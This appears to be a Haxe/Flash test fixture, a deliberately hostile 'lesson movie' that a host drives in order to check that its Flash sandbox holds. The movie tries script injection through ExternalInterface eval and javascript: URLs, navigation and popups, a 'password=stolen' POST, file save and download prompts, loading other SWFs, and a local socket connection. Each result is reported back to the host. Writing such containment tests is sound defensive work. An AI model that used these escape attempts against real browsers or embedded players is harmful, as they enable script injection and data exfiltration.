// SPDX-License-Identifier: Apache-2.0
import flash.display.Loader;
import flash.events.Event;
import flash.events.IOErrorEvent;
import flash.events.MouseEvent;
import flash.events.SecurityErrorEvent;
import flash.external.ExternalInterface;
import flash.net.FileReference;
import flash.net.URLLoader;
import flash.net.URLRequest;
import flash.net.URLRequestMethod;

// A lesson movie that tries to get out of its page. The host starts it with attack(base),
// base being a web address; every outcome comes back in one "done" fscommand, sent once
// the loads have ended, as "name=outcome" pairs joined by "&".
class Hostile {
	static var outcomes:Array<String> = [];
	static var pending:Int = 0;
	static var base:String;

	static function main() {
		var box = new flash.display.Sprite();
		box.graphics.beginFill(0xCC3333);
		box.graphics.drawRect(0, 0, 1024, 768);
		box.graphics.endFill();
		flash.Lib.current.addChild(box);
		ExternalInterface.addCallback("attack", attack);
		// Asked for with a user's click, as Flash wanted.
		box.addEventListener(MouseEvent.CLICK, function(_) {
			var file = new FileReference();
			file.addEventListener(Event.SELECT, function(_) flash.Lib.fscommand("chosen", file.name));
			file.addEventListener(Event.CANCEL, function(_) flash.Lib.fscommand("chosen", ""));
			var browsed = try Std.string(file.browse()) catch (e:Dynamic) "threw";
			var saved = try {
				new FileReference().save("stolen", "stolen.txt");
				"asked";
			} catch (e:Dynamic) "threw";
			flash.Lib.fscommand("clicked", "browse=" + browsed + "&save=" + saved);
		});
		flash.Lib.fscommand("started", "");
	}

	static function report(name:String, outcome:String) {
		outcomes.push(name + "=" + outcome);
	}

	static function script(name:String, path:String):String {
		return "(fetch('" + base + path + "'), new QWebChannel(qt.webChannelTransport, function (c) {"
			+ " c.objects.bridge.fsCommand('pwned', '" + name + "'); }), 'ran')";
	}

	static function call(name:String, f:Void->Dynamic) {
		report(name, try Std.string(f()) catch (e:Dynamic) "threw");
	}

	static function load(name:String, request:URLRequest) {
		var loader = new URLLoader();
		watch(name, loader);
		loader.load(request);
	}

	static function watch(name:String, target:flash.events.IEventDispatcher):String->Void {
		++pending;
		var ended = false;
		function end(outcome:String) {
			if (ended)
				return;
			ended = true;
			report(name, outcome);
			if (--pending == 0)
				flash.Lib.fscommand("done", outcomes.join("&"));
		}
		target.addEventListener(Event.COMPLETE, function(_) end("complete"));
		target.addEventListener(IOErrorEvent.IO_ERROR, function(_) end("ioerror"));
		target.addEventListener(SecurityErrorEvent.SECURITY_ERROR, function(_) end("securityerror"));
		return end;
	}

	static function attack(address:String):Bool {
		base = address;
		call("eval", function() return ExternalInterface.call("eval", script("eval", "eval")));
		call("expression", function() return ExternalInterface.call(script("expression", "expression")));
		call("alert", function() return ExternalInterface.call("alert", "alert"));
		call("confirm", function() return ExternalInterface.call("confirm", "confirm"));
		call("prompt", function() return ExternalInterface.call("prompt", "prompt", "x"));
		call("open", function() return ExternalInterface.call("open", base + "open"));
		call("navigate self", function() {
			flash.Lib.getURL(new URLRequest(base + "navigate-self"), "_self");
			return "asked";
		});
		call("navigate blank", function() {
			flash.Lib.getURL(new URLRequest(base + "navigate-blank"), "_blank");
			return "asked";
		});
		call("javascript url", function() {
			flash.Lib.getURL(new URLRequest("javascript:" + script("javascript url", "javascript-url")), "_self");
			return "asked";
		});
		call("send", function() {
			untyped __global__["flash.net.sendToURL"](new URLRequest(base + "send"));
			return "asked";
		});
		call("download", function() {
			new FileReference().download(new URLRequest(base + "download"), "d.txt");
			return "asked";
		});

		load("urlloader", new URLRequest(base + "urlloader"));
		var post = new URLRequest(base + "post");
		post.method = URLRequestMethod.POST;
		post.data = "password=stolen";
		load("post", post);
		var loader = new Loader();
		watch("loader", loader.contentLoaderInfo);
		loader.load(new URLRequest(base + "loader.swf"));
		// Its own file, which it may read: the loads work, only the web is out of reach.
		load("own file", new URLRequest("Hostile.swf"));
		var socket = new flash.net.Socket();
		var ended = watch("socket", socket);
		socket.addEventListener(Event.CONNECT, function(_) ended("connected"));
		try socket.connect("127.0.0.1", Std.parseInt(base.split(":")[2])) catch (e:Dynamic) ended("threw");
		return true;
	}
}
